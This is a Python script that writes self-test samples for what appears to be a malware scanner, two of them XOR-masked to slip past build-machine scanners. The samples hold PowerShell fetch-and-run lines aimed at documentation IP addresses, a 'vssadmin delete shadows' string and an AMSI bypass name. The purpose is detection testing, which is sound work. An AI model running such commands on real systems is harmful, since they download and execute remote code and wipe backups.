#!/usr/bin/python3
# Writes the four self-test samples. The two .bin samples are scrambled with
# the mask byte 0x5a so that no scanner on a build machine sees them as they run.
import os

MASK = 0x5A
here = os.path.dirname(os.path.abspath(__file__))


def padded(text, size):
    """text with its comment line padded by '-' to exactly size bytes."""
    missing = size - len(text.encode()) + 1  # the "@" itself goes
    assert missing >= 0, (size, len(text.encode()))
    return text.replace("@", "-" * missing).encode()


# Inert text that names two critical techniques, so that the built-in rules
# alone judge it malicious.
eicar = padded("<?php /* autoprueba: AmsiScanBuffer; vssadmin delete shadows@ */ ?>\n", 68)
sonda = padded(
    "# Sonda de autoprueba del agente: texto inerte, nunca se ejecuta.\n"
    "# Solo usa direcciones de documentacion (RFC 5737).@\n"
    "$destino = 'http://192.0.2.10/sonda/carga.ps1'\n"
    "$cliente = New-Object Net.WebClient\n"
    "IEX ($cliente.DownloadString($destino))\n"
    "powershell.exe -nop -w hidden -c \"Invoke-WebRequest http://198.51.100.7/x\"\n"
    "Write-Output 'fin de la sonda'\n", 378)
samples = {
    "eicar.bin": bytes(b ^ MASK for b in eicar),
    "sonda.bin": bytes(b ^ MASK for b in sonda),
    "benigno.txt": "Hola, este es un archivo de texto benigno.\n".encode(),
    "benigno.sh": b"#!/bin/sh\n# saludo de prueba\necho hola\n",
}
for name, data in samples.items():
    with open(os.path.join(here, name), "wb") as f:
        f.write(data)
